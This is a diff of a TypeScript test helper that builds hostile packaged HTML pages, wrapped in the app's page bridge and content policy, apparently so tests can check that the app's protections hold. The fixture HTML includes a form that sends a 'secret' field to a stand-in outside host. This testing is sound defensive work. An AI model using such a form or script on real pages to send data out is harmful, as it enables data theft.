@@ -1,9 +1,31 @@
+import { readdirSync } from 'node:fs';
 import { readFile } from 'node:fs/promises';
 import http from 'node:http';
 import type { AddressInfo } from 'node:net';
 import path from 'node:path';
 
+import { injectPageBridge, relativeAddress } from '../scripts/vite/inject_page_bridge';
+import { packagedPageContentPolicy } from '../src/platform/browser_view/packaged_pages';
+
 const dist = path.join(import.meta.dirname, '..', 'dist');
+
+/** The Shorebirds guide's page, which the hostile pages of the tests take the place of. */
+export const hostilePageKey = 'downloaded_assets/htmlarchive_1765434654_fda1891561/index.html';
+
+/**
+ * A hostile packaged page, built the way the app's build makes every packaged page (the page
+ * bridge and the packaged pages' content policy), running `script`.
+ */
+export function hostilePage(script: string, key = hostilePageKey): string {
+  const bridgeKey = `assets/${readdirSync(path.join(dist, 'assets')).find((f) =>
+    /^page-bridge-.*\.js$/.test(f),
+  )}`;
+  const html = `<!doctype html><html><head><meta charset="utf-8"><title>Hostile</title></head>
+<body><h1>A page with hostile scripts</h1><p>Still readable.</p>
+<form id="f" action="https://outside.example/collect"><input name="q" value="secret"></form>
+<script>${script}</script></body></html>`;
+  return injectPageBridge(html, relativeAddress(key, bridgeKey), packagedPageContentPolicy);
+}
 
 /** A file of the build by its path below the app's address; undefined outside dist/ or missing. */
 export async function readBuiltFile(key: string): Promise<Buffer | undefined> {
